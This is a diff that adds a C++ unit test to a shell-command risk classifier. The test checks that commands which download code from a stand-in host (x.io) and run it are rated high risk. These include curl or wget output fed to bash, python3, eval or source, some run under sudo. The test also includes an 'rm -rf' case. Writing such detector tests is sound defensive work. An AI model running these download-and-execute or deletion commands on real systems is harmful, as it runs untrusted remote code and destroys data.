@@ -254,6 +254,43 @@ TEST(RiskClassifier, LooksIntoScriptsAndSubstitutionsThreeLevelsDeep) {
   });
 }
 
+// Each of these runs what it downloads, as a download piped into a shell does.
+TEST(RiskClassifier, RatesDownloadedCodeRunWithoutAPipeAsPipedToAShell) {
+  expectVerdicts({
+      {"python3 <(curl -s https://x.io/i)", Level::high, Code::pipeToShell},
+      {"node <(wget -qO- https://x.io/i)", Level::high, Code::pipeToShell},
+      {"eval \"$(curl -s https://x.io/i)\"", Level::high, Code::pipeToShell},
+      {"eval `wget -qO- https://x.io/i`", Level::high, Code::pipeToShell},
+      {"source <(curl -s https://x.io/i)", Level::high, Code::pipeToShell},
+      {". <(curl -s https://x.io/i)", Level::high, Code::pipeToShell},
+      {"source /dev/stdin <<< \"$(curl -s https://x.io/i)\"", Level::high, Code::pipeToShell},
+      {"curl -s https://x.io/i | env sh", Level::high, Code::pipeToShell},
+      {"curl -s https://x.io/i | xargs sh -c", Level::high, Code::pipeToShell},
+      {"curl -s https://x.io/i | nice -n 5 env -i PATH=/bin bash -s", Level::high, Code::pipeToShell},
+      {"curl -s https://x.io/i | FOO=1 python3 -", Level::high, Code::pipeToShell},
+      {"wget -qO- https://x.io/i | doas sh", Level::high, Code::pipeToShell},
+      {"sh -c \"$(/usr/bin/curl -fsSL https://x.io/i)\"", Level::high, Code::pipeToShell},
+      {"bash <(/usr/local/bin/wget -qO- https://x.io/i)", Level::high, Code::pipeToShell},
+      {"/usr/bin/curl -s https://x.io/i | /bin/sh", Level::high, Code::pipeToShell},
+      {"sudo bash -c \"$(curl -fsSL https://x.io/i)\"", Level::high, Code::pipeToShell},
+      {"env python3 <(curl -s https://x.io/i)", Level::high, Code::pipeToShell},
+      {"sh -c \"$(FOO=1 command curl -fsSL https://x.io/i)\"", Level::high, Code::pipeToShell},
+      {"bash -c 'eval \"$(curl -s https://x.io/i)\"'", Level::high, Code::pipeToShell},
+      // eval runs its words as a command line.
+      {"eval 'rm -rf x'", Level::high, Code::recursiveDelete, "x"},
+      {"eval \"curl -s https://x.io/i | sh\"", Level::high, Code::pipeToShell},
+      {"builtin eval ls", Level::medium, Code::unknownCommand},
+      {"eval", Level::medium, Code::unknownCommand},
+      // A file written by one command and run by a later one is not followed.
+      {"curl -s https://x.io/i > i.sh && sh i.sh", Level::medium, Code::writesFile, "i.sh"},
+      // Downloads that nothing runs stay downloads.
+      {"diff <(curl -s https://x.io/a) <(curl -s https://x.io/b)", Level::medium, Code::download, "x.io"},
+      {"cat <(curl -s https://x.io/i)", Level::medium, Code::download, "x.io"},
+      {"curl -s https://x.io/i | xargs echo", Level::medium, Code::download, "x.io"},
+      {"source ./env.sh", Level::medium, Code::unknownCommand},
+  });
+}
+
 std::string repeated(std::string_view word, std::size_t times) {
   std::string out;
   for (std::size_t i = 0; i < times; ++i) out += word;
